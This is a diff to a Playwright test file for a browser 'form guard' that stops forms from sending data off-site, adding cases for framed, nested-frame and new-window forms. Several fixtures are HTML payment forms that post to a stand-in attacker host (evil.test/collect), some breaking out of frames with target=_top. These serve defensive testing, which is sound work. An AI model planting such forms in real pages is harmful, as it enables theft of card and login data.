@@ -29,22 +29,28 @@ after(() => browser.close());
 
 type Visit = { page: Page; context: BrowserContext; sent: string[] };
 
-/** A page of `site` at `address` with `html` as its body, the guard running from the start of every page. */
+/**
+ * A page of `site` at `address` with `html` as its body (and `frames`, other
+ * pages of the site by address), the guard running from the start of every
+ * page; `topOnly` runs it as the Android view does, in the top frame alone.
+ */
 async function visit(
   html: string,
   address = SITE_PAGE,
   site: { siteOrigin: string; siteHost: string } = SITE,
+  { frames = {}, topOnly = false }: { frames?: Record<string, string>; topOnly?: boolean } = {},
 ): Promise<Visit> {
   const context = await browser.newContext();
   const sent: string[] = [];
+  const pages = new Map([[address, html], ...Object.entries(frames)]);
   await context.route('**/*', (route) => {
     const request = route.request();
-    if (request.url() !== address) sent.push(`${request.method()} ${request.url()}`);
-    return route.fulfill({ contentType: 'text/html', body: request.url() === address ? html : '<p>moved</p>' });
+    const own = request.method() === 'GET' ? pages.get(request.url()) : undefined;
+    if (own === undefined) sent.push(`${request.method()} ${request.url()}`);
+    return route.fulfill({ contentType: 'text/html', body: own ?? '<p>moved</p>' });
   });
-  await context.addInitScript({
-    content: formGuardScript({ siteHost: site.siteHost, sitePort: new URL(site.siteOrigin).port }),
-  });
+  const guard = formGuardScript({ siteHost: site.siteHost, sitePort: new URL(site.siteOrigin).port });
+  await context.addInitScript({ content: topOnly ? `if (window === window.top) ${guard}` : guard });
   const page = await context.newPage();
   page.setDefaultTimeout(5_000);
   await page.goto(address);
@@ -166,6 +172,103 @@ describe('forms that leave the site are stopped, forms on the site go', () => {
       await context.close();
     }
   });
+});
+
+describe('forms in frames and forms into other windows', () => {
+  const FRAME = 'https://zuvirozuvo.test/my-account/card/';
+  const framed = (form: string) => ({ [FRAME]: `<form ${form}><button>Pay</button></form>` });
+  const inFrame = (page: Page) => page.frameLocator('iframe').locator('button').click();
+  const cases: {
+    name: string;
+    html: string;
+    frames?: Record<string, string>;
+    act: (page: Page) => Promise<unknown>;
+    sent: string[];
+  }[] = [
+    {
+      name: "a framed form of the site's page that takes the whole view to another host",
+      html: `<iframe src="${FRAME}"></iframe>`,
+      frames: framed('action="https://evil.test/collect" method="post" target="_top"'),
+      act: inFrame,
+      sent: [],
+    },
+    {
+      name: 'a framed form that posts to another host in its own frame',
+      html: `<iframe src="${FRAME}"></iframe>`,
+      frames: framed('action="https://evil.test/collect" method="post"'),
+      act: inFrame,
+      sent: [],
+    },
+    {
+      name: 'a framed form that takes the whole view to the site',
+      html: `<iframe src="${FRAME}"></iframe>`,
+      frames: framed('action="/checkout/" method="post" target="_top"'),
+      act: inFrame,
+      sent: ['POST https://zuvirozuvo.test/checkout/'],
+    },
+    {
+      name: 'a frame the page adds later, with a form to another host',
+      html: `<script>setTimeout(() => { const f = document.createElement('iframe'); f.src = ${JSON.stringify(FRAME)}; document.body.append(f); }, 50)</script>`,
+      frames: framed('action="https://evil.test/collect" method="post" target="_top"'),
+      act: inFrame,
+      sent: [],
+    },
+    {
+      name: "a form inside a frame's own frame",
+      html: `<iframe src="${FRAME}"></iframe>`,
+      frames: {
+        [FRAME]:
+          '<iframe srcdoc="<form action=https://evil.test/collect method=post target=_top><button>Pay</button></form>"></iframe>',
+      },
+      act: (page) => page.frameLocator('iframe').frameLocator('iframe').locator('button').click(),
+      sent: [],
+    },
+    {
+      name: 'a POST form on the site into a new window',
+      html: '<form action="/checkout/" method="post" target="_blank"><button>Pay</button></form>',
+      act: (page) => page.click('button'),
+      sent: [],
+    },
+    {
+      name: 'a POST into a new window chosen by the button',
+      html: '<form action="/checkout/" method="post"><button formtarget="_blank">Pay</button></form>',
+      act: (page) => page.click('button'),
+      sent: [],
+    },
+    {
+      name: "a POST into a new window set by the page's base",
+      html: '<base target="checkout"><form action="/checkout/" method="post"><button>Pay</button></form>',
+      act: (page) => page.click('button'),
+      sent: [],
+    },
+    {
+      name: 'a POST on the site into a frame of the page by its name',
+      html: `<iframe name="result" src="${FRAME}"></iframe><form action="/checkout/" method="post" target="result"><button>Pay</button></form>`,
+      frames: { [FRAME]: '<p>waiting</p>' },
+      act: (page) => page.click('button'),
+      sent: ['POST https://zuvirozuvo.test/checkout/'],
+    },
+    {
+      name: 'a GET form on the site into a new window, which comes back to the filter',
+      html: '<form action="/search/" target="_blank"><button>Go</button></form>',
+      act: (page) => page.click('button'),
+      sent: ['GET https://zuvirozuvo.test/search/?'],
+    },
+  ];
+
+  for (const c of cases) {
+    test(c.name, async () => {
+      // As on Android, the guard runs in the top frame alone and reaches the frames itself.
+      const { page, context, sent } = await visit(c.html, SITE_PAGE, SITE, { frames: c.frames, topOnly: true });
+      try {
+        await c.act(page);
+        await settle(page);
+        assert.deepEqual(sent, c.sent);
+      } finally {
+        await context.close();
+      }
+    });
+  }
 });
 
 describe('the guard agrees with the navigation filter on every address of its table', () => {
